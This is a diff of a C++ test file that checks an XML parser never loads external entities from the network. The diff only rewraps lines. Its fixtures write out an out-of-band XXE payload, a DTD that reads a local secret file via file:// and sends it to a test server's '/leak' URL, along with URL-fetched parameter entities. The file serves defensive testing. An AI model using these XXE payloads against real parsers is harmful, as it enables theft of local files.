@@ -63,11 +63,14 @@ TEST_F(XMLEntitySafetyTest, EntitiesNeverComeFromTheNetwork) {
   ASSERT_TRUE(server.running());
   const std::string leak = server.Url("/leak");
   // The DTD of the DOCTYPE may come from the server; what it declares may not.
-  Write("site/evil.dtd",
-        "<!ENTITY % secret SYSTEM 'file://" + secret + "'>\n"
-        "<!ENTITY % define \"<!ENTITY &#37; send SYSTEM '" + leak + "2?%secret;'>\">\n"
-        "%define;\n%send;\n"
-        "<!ENTITY % build \"<!ENTITY where '" + leak + "3?%secret;'>\">\n%build;\n");
+  Write("site/evil.dtd", "<!ENTITY % secret SYSTEM 'file://" + secret +
+                             "'>\n"
+                             "<!ENTITY % define \"<!ENTITY &#37; send SYSTEM '" +
+                             leak +
+                             "2?%secret;'>\">\n"
+                             "%define;\n%send;\n"
+                             "<!ENTITY % build \"<!ENTITY where '" +
+                             leak + "3?%secret;'>\">\n%build;\n");
   const std::string schema = "xsi:noNamespaceSchemaLocation='" + server.Url("/files/s.xsd") + "'";
   struct Case {
     const char* name;
@@ -80,8 +83,8 @@ TEST_F(XMLEntitySafetyTest, EntitiesNeverComeFromTheNetwork) {
            ">&x;</r>",
        leak + "1"},
       {"parameter entity from a URL in the internal subset",
-       "<!DOCTYPE r [<!ENTITY % p SYSTEM '" + leak + "4'>%p;]><r " + kXsiAttribute + " " +
-           schema + ">yes</r>",
+       "<!DOCTYPE r [<!ENTITY % p SYSTEM '" + leak + "4'>%p;]><r " + kXsiAttribute + " " + schema +
+           ">yes</r>",
        leak + "4"},
       {"remote DTD sending a local file",
        "<!DOCTYPE r SYSTEM '" + server.Url("/files/evil.dtd") + "'><r " + kXsiAttribute +
@@ -122,8 +125,7 @@ TEST_F(XMLEntitySafetyTest, LocalEntitiesKeepTheirVerdicts) {
       {"<!DOCTYPE r [<!ENTITY w SYSTEM 'yes.txt'>]><r " + schema + ">&w;</r>", true},
       {"<!DOCTYPE r [<!ENTITY w SYSTEM 'maybe.txt'>]><r " + schema + ">&w;</r>", false},
       {"<!DOCTYPE r [<!ENTITY % d SYSTEM 'decl.ent'>%d;]><r " + schema + ">&word;</r>", true},
-      {"<!DOCTYPE r [<!ENTITY w SYSTEM 'file://" + root_ + "/yes.txt'>]><r " + schema +
-           ">&w;</r>",
+      {"<!DOCTYPE r [<!ENTITY w SYSTEM 'file://" + root_ + "/yes.txt'>]><r " + schema + ">&w;</r>",
        true},
   };
   for (const Case& c : cases) {
